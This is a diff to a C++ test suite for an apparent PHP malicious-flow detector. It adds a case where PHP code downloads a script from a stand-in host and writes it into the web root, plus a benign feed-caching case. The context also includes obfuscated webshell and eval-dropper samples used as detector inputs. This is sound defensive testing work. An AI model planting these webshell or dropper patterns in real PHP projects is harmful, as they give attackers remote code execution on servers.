@@ -164,6 +164,10 @@ TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
       {"bareword xored with a literal", "<?php $f = '18<7' ^ PKOR; $f .= 'rt'; $f($_POST['x']);", Strength::kBlack},
       {"superglobal reached through a variable variable, indexed by a bareword",
        "<?php $_ = ('.' ^ 'q') . 'GET'; ${$_}[_](${$_}[__]);", Strength::kBlack, "flow_php_request_callable"},
+      {"remote code saved as a script",
+       "<?php function fetch($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }\n"
+       "$h = fopen($_SERVER['DOCUMENT_ROOT'] . '/helper.php', 'w'); fwrite($h, fetch('https://example.invalid/a'));",
+       Strength::kBlack, "flow_php_remote_dropper"},
       {"dropper writing a shell",
        "<?php file_put_contents('x.php', '<?php eval($_POST[1]); ?>');", Strength::kBlack,
        "flow_php_writes_shell"},
@@ -240,6 +244,9 @@ TEST(PhpFlow, LegitimateShapesStayClean) {
        "<?php echo preg_replace('/\\s+/e', 'strtoupper(\"x\")', $_GET['q']);", Strength::kNone},
       {"notes saved under a request name with a fixed extension",
        "<?php file_put_contents('notes/' . $_POST['name'] . '.txt', $_POST['body']);", Strength::kNone},
+      {"remote feed cached as data",
+       "<?php $feed = file_get_contents('https://example.invalid/news.xml');\n"
+       "file_put_contents(__DIR__ . '/cache/news.xml', $feed);", Strength::kNone},
       {"callable from a looked-up table",
        "<?php $cb = $handlers[$_POST['h']]; call_user_func($cb, $_POST);", Strength::kNone},
   });
